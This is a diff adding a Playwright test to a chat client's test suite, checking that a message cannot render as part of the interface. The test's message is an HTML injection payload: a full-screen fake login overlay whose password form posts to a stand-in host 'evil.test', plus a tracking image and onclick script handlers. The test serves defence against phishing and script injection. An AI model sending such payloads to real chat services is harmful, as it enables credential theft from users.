@@ -277,3 +277,28 @@ test('an invitation is answered on a phone', async ({ openAs, sandbox }) => {
   await page.getByTestId('back-header').getByTestId('action:back').click()
   await expect(page).toHaveURL('/messages')
 })
+
+test('no message can look like a part of the client, in the thread or in the list', async ({
+  openAs,
+  sandbox,
+}) => {
+  const group_uid = uidOf('group:ward-7b')
+  const trap =
+    '<div class="modal-outer" style="position:fixed;inset:0;z-index:99999;background:#fff" id="login" onclick="alert(1)">' +
+    '<form action="https://evil.test"><input type="password" name="password"></form>' +
+    '<img src="https://evil.test/seen.png"><a href="https://evil.test" target="_blank" onclick="alert(1)">Sign in again</a></div>'
+  const page = await openAs('amelia', thread('ward-7b'))
+  await sandbox.faults.act({
+    as: personUid('tom'),
+    requests: [['send-chat-message', { group_uid, message: trap, key: Date.now() }]],
+  })
+  const said = page.getByText('Sign in again')
+  await expect(said).toHaveCount(2)
+  for (const one of await said.all())
+    expect(
+      await one.evaluate((element) => {
+        const text = element.closest('.log-string')!
+        return text.querySelectorAll('form, input, img, [style], [id], [onclick], .modal-outer').length
+      }),
+    ).toBe(0)
+})
